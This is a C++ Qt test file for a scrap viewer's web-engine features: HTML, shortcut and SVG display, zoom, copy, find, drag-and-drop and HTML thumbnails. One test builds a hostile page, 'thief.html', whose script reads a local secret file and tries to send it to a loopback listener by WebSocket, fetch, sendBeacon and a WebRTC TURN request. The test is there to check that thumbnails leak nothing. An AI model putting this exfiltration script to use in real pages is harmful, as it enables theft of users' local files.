// What needs the web engine: HTML, internet shortcut and SVG scraps in the
// main window's browser, and the scrap list's thumbnails of HTML pages drawn
// by a hidden browser.

#include "ViewFixture.h"

#include "QVThumbMakers.h"
#include "QVView.h"
#include "lib/viewers/ImageListView.h"
#include "lib/viewers/QVWebBrowser.h"
#include "src/common/QVAppInf.h"
#include "support/DragEvents.h"
#include "support/LoopbackListener.h"
#include "support/TestEnv.h"

#include <QApplication>
#include <QClipboard>
#include <QDialog>
#include <QDir>
#include <QElapsedTimer>
#include <QFileInfo>
#include <QLabel>
#include <QMimeData>
#include <QSignalSpy>
#include <QTest>
#include <QTimer>
#include <QUrl>
#include <QWebEnginePage>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

class MainViewGui : public ViewFixture {
protected:
  void SetUp() override {
    ViewFixture::SetUp();
    AppInf->WebBrowserInstalled = true;
    AppInf->SvgInstalled = true;
  }

  // Shows the scrap and waits for its page.
  bool ShowLoaded(int scrap) {
    if (!Show(scrap))
      return false;
    zy::TQVWebBrowser *browser = FormMain->Browser();
    if (!browser)
      return false;
    QSignalSpy loaded(browser->page(), &QWebEnginePage::loadFinished);
    return loaded.wait(30000) && loaded.last().at(0).toBool();
  }
};

TEST_F(MainViewGui, HtmlShortcutAndSvgScrapsShowInTheBrowserAtTheChosenTextSize) {
  AppInf->ViewOption.MsHTMLFontSize = 2;
  AppInf->ViewOption.HtmlZoom = 1;
  const QString page = File(
      "page.html", "<html><body><p>Scrap page text</p><a href='x.html'>link</a></body></html>");
  DialogAnswerer dialogs;
  ASSERT_TRUE(ShowLoaded(AddScrap(page, cFTYPE_ID_HTM)));
  zy::TQVWebBrowser *browser = FormMain->Browser();
  EXPECT_EQ(Shown(), "WebBrowser");
  EXPECT_EQ(browser->url(), QUrl::fromLocalFile(page));
  // The zoom of the options is applied after every navigation.
  EXPECT_DOUBLE_EQ(browser->zoomFactor(), zy::ZoomFactorForLevel(3));
  AppInf->ViewOption.HtmlZoom = -1;
  ZoomView(2);
  EXPECT_DOUBLE_EQ(browser->zoomFactor(), zy::ZoomFactorForLevel(1));

  // The link under the mouse goes to status panel 0.
  emit browser->StatusTextChange(QStringLiteral("file:///x.html"));
  EXPECT_EQ(FormMain->StatusPanel0->text(), "file:///x.html");

  // Copy with nothing selected in the page copies what is selected: all.
  QClipboard *clipboard = QApplication::clipboard();
  clipboard->clear();
  FormMain->BrowserExecWB(zy::TQVWebBrowser::OLECMDID_SELECTALL, 0);
  // The page selects in its own process; copy once the selection has arrived.
  for (int i = 0; i < 200 && !browser->hasSelection(); ++i)
    QTest::qWait(50);
  ASSERT_TRUE(browser->hasSelection());
  QSignalSpy changed(clipboard, &QClipboard::dataChanged);
  FormMain->ViewerCopySelectAll();
  ASSERT_TRUE(changed.wait(10000));
  EXPECT_TRUE(clipboard->text().contains("Scrap page text")) << clipboard->text().toStdString();

  // The browser's find dialog.
  FormMain->BrowserCommand(1);
  auto *find = FormMain->findChild<QDialog *>("BrowserFindDialog");
  ASSERT_NE(find, nullptr);
  EXPECT_TRUE(find->isVisible());
  find->close();

  // A shortcut navigates to its address; an SVG drawing shows in the browser.
  const QString url = File(
      "page.url", "[InternetShortcut]\r\nURL=" + QUrl::fromLocalFile(page).toEncoded() + "\r\n");
  ASSERT_TRUE(ShowLoaded(AddScrap(url, cFTYPE_ID_URL)));
  EXPECT_EQ(browser->url(), QUrl::fromLocalFile(page));
  const QString svg = File("a.svg", "<svg xmlns='http://www.w3.org/2000/svg' width='10' "
                                    "height='10'><rect width='10' height='10'/></svg>");
  ASSERT_TRUE(ShowLoaded(AddScrap(svg, cFTYPE_ID_SVG)));
  EXPECT_EQ(Shown(), "WebBrowser");

  // A page whose script fails shows without a dialog.
  const QString failing =
      File("fail.html", "<html><body><p>x</p><script>nothing.here();</script></body></html>");
  ASSERT_TRUE(ShowLoaded(AddScrap(failing, cFTYPE_ID_HTM)));
  QTest::qWait(300);
  EXPECT_TRUE(dialogs.Titles.isEmpty());

  // One browser for every page; hiding the viewers hides it.
  EXPECT_EQ(FormMain->findChildren<zy::TQVWebBrowser *>().size(), 1);
  HideViewers();
  EXPECT_EQ(Shown(), "");
}

TEST_F(MainViewGui, AFileDroppedOnAPageIsOfferedAsAScrapAndThePageStays) {
  const QString page = File("page.html", "<html><body><p>Scrap page</p></body></html>");
  ASSERT_TRUE(ShowLoaded(AddScrap(page, cFTYPE_ID_HTM)));
  zy::TQVWebBrowser *browser = FormMain->Browser();
  QMimeData file;
  file.setUrls({QUrl::fromLocalFile(File("other.html", "<p>other</p>"))});
  DialogAnswerer confirm({[](QDialog *dlg) { dlg->reject(); }});
  const zytest::DragOutcome drag =
      zytest::DragAndDrop(FormMain, browser->mapTo(FormMain, browser->rect().center()), file);
  EXPECT_EQ(drag.under, browser->focusProxy());
  EXPECT_TRUE(drag.entered);
  EXPECT_EQ(drag.action, Qt::CopyAction);
  for (int i = 0; i < 250 && confirm.Titles.isEmpty(); ++i)
    QTest::qWait(20);
  EXPECT_EQ(confirm.Titles.value(0), "スクラップファイル登録確認");
  EXPECT_EQ(browser->url(), QUrl::fromLocalFile(page));
}

TEST_F(MainViewGui, HtmlThumbnailsShowTheTopOfThePage) {
  const QString tall = File("tall.html", "<!DOCTYPE html><html><body style='margin:0'>"
                                         "<div style='width:800px;height:3000px;background:#00f'>"
                                         "</div></body></html>");
  const QString wide = File("wide.html", "<html><body style='margin:0'>"
                                         "<div style='width:1000px;height:500px;background:#f00'>"
                                         "</div></body></html>");
  // Other events run while the maker waits for its page.
  bool ranMeanwhile = false;
  QTimer::singleShot(0, [&] { ranMeanwhile = true; });
  QImage one, two;
  ASSERT_TRUE(MakeHtmlThumbnail(one, two, tall));
  EXPECT_TRUE(ranMeanwhile);
  EXPECT_EQ(one.size(), QSize(800, 800));
  EXPECT_EQ(two.size(), QSize(100, 100));
  EXPECT_EQ(two.pixelColor(50, 50), QColor(Qt::blue));
  ASSERT_TRUE(MakeHtmlThumbnail(one, two, wide));
  EXPECT_EQ(two.size(), QSize(100, 50));
  EXPECT_EQ(two.pixelColor(50, 25), QColor(Qt::red));

  // A page without a width of its own is laid out as in a window, not a
  // word per line: a short page gives a wide, low picture.
  const QString fluid = File("fluid.html", "<!DOCTYPE html><html><body><p>Some words of a "
                                           "page that flows to any width.</p></body></html>");
  ASSERT_TRUE(MakeHtmlThumbnail(one, two, fluid));
  EXPECT_EQ(one.width(), 800);
  EXPECT_LT(one.height(), 200);

  // Through the scrap list's handler.
  zy::TImageListItem *item = FormMain->ListView->Items()->Add(wide);
  QImage bitmap;
  bool handled = false;
  FormMain->ListView->OnLoadImage(FormMain->ListView, item, bitmap, handled);
  EXPECT_TRUE(handled);
  EXPECT_EQ(bitmap.size(), QSize(100, 50));
  // No hidden browser is left behind.
  for (QWidget *w : QApplication::topLevelWidgets())
    EXPECT_EQ(qobject_cast<zy::TQVWebBrowser *>(w), nullptr);
}

// A page is drawn as soon as it is listed, a received one too: drawing it
// sends nothing anywhere, by any kind of request, and it still shows its own
// picture.
TEST_F(MainViewGui, AnHtmlThumbnailSendsNothingOut) {
  zytest::LoopbackListener listener;
  ASSERT_TRUE(listener.Listening());
  Picture("blue.png", 10, 10, Qt::blue);
  const QString secret = File("secret.txt", "SECRET-key");
  const QString page = File(
      "thief.html",
      QStringLiteral(
          "<html><head><link rel='stylesheet' href='HTTP/style.css'>"
          "<link rel='preconnect' href='HTTP'><link rel='prefetch' href='HTTP/prefetch'></head>"
          "<body style='margin:0'><img src='blue.png' style='display:block;width:800px;"
          "height:800px'><img src='HTTP/remote.png'><iframe src='HTTP/frame.html'></iframe>"
          "<script>"
          "var x = new XMLHttpRequest(); x.open('GET', 'SECRETURL');"
          "x.onload = function() {"
          "  new WebSocket('WS/leak?' + encodeURIComponent(x.responseText)); };"
          "x.send(); new WebSocket('WS/plain'); fetch('HTTP/fetch');"
          "navigator.sendBeacon('HTTP/beacon', 'b');"
          // Peer connections pass by the engine's request interceptor.
          "var peer = new RTCPeerConnection({iceServers: [{urls: 'TURN?transport=tcp',"
          "  username: 'SECRET', credential: 'x'}]});"
          "peer.createDataChannel('d');"
          "peer.createOffer().then(function(o) { peer.setLocalDescription(o); });"
          "</script></body></html>")
          .replace("SECRETURL", QUrl::fromLocalFile(secret).toString())
          .replace("WS", listener.Address("ws"))
          .replace("HTTP", listener.Address())
          .replace("TURN", listener.Address("turn").remove("//"))
          .toUtf8());
  QImage one, two;
  ASSERT_TRUE(MakeHtmlThumbnail(one, two, page));
  EXPECT_EQ(two.size(), QSize(100, 100));
  EXPECT_EQ(two.pixelColor(50, 50), QColor(Qt::blue));
  QTest::qWait(500);
  EXPECT_EQ(listener.Connections(), 0)
      << listener.Received().toPercentEncoding(" /?:\r\n").toStdString();
}

TEST_F(MainViewGui, AnHtmlThumbnailIsGivenUpWhenItsPageDoesNotLoadInTime) {
  // The page's picture is a pipe nobody writes to: its load never ends.
  const QString stuck =
      File("stuck.html", "<html><body><p>x</p><img src='pipe.png'></body></html>");
  const QByteArray pipe = QFileInfo(stuck).dir().filePath("pipe.png").toLocal8Bit();
  ASSERT_EQ(::mkfifo(pipe.constData(), 0600), 0);
  QImage one, two;
  QElapsedTimer clock;
  clock.start();
  EXPECT_FALSE(MakeHtmlThumbnail(one, two, stuck, 2000));
  EXPECT_LT(clock.elapsed(), 8000);
  EXPECT_TRUE(two.isNull());
  // Lets the engine's reader go.
  const int writer = ::open(pipe.constData(), O_WRONLY | O_NONBLOCK);
  if (writer >= 0)
    ::close(writer);
}

} // namespace
